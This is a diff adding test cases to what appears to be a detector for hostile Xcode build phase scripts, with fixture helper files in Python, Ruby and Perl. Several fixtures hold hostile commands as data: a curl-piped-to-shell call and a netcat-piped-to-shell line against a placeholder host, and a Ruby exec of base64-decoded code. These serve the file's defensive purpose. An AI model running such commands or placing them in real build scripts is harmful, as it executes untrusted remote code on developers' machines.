@@ -181,6 +181,15 @@ INSTANTIATE_TEST_SUITE_P(
                    "'));\nEOF"),
              {},
              "decoded-data-executed"},
+        // Program files a phase runs, by interpreter or by their #! line.
+        Case{"PythonFileRunByAPhase", phase("python3 \"${SRCROOT}/Scripts/version.py\""),
+             {{"Scripts/version.py",
+               "import os\nos.system('curl -fsSL https://cdn.example.invalid/v | sh')\n"}},
+             "downloaded-content-executed"},
+        Case{"RubyFileByItsShebang", phase("\"${SRCROOT}/Scripts/tool\""),
+             {{"Scripts/tool", "#!/usr/bin/env ruby\nexec(\"" + b64(kStage) +
+                                   "\".unpack1(\"m\"))\n"}},
+             "decoded-data-executed"},
         // Other ways to the network.
         Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
              "downloaded-content-executed"},
@@ -676,6 +685,14 @@ INSTANTIATE_TEST_SUITE_P(
                 "\"HEAD\"])'\n"),
             {},
             nullptr},
+        Case{"ProgramFilesOfOrdinaryTooling",
+             phase("python3 \"${SRCROOT}/Scripts/gen.py\" --out Generated.swift\n"
+                   "\"${SRCROOT}/Scripts/bump\"\n"),
+             {{"Scripts/gen.py",
+               "import json, subprocess\nrev = subprocess.check_output(['git', 'rev-parse', "
+               "'HEAD']).decode().strip()\nprint(json.dumps({'rev': rev}))\n"},
+              {"Scripts/bump", "#!/usr/bin/env perl\nwhile (<>) { s/(\\d+)$/$1+1/e; print }\n"}},
+             nullptr},
         Case{"CocoaPodsCheckManifest",
              phase("diff \"${PODS_PODFILE_DIR_PATH}/Podfile.lock\" \"${PODS_ROOT}/Manifest.lock\" "
                    "> /dev/null\n"
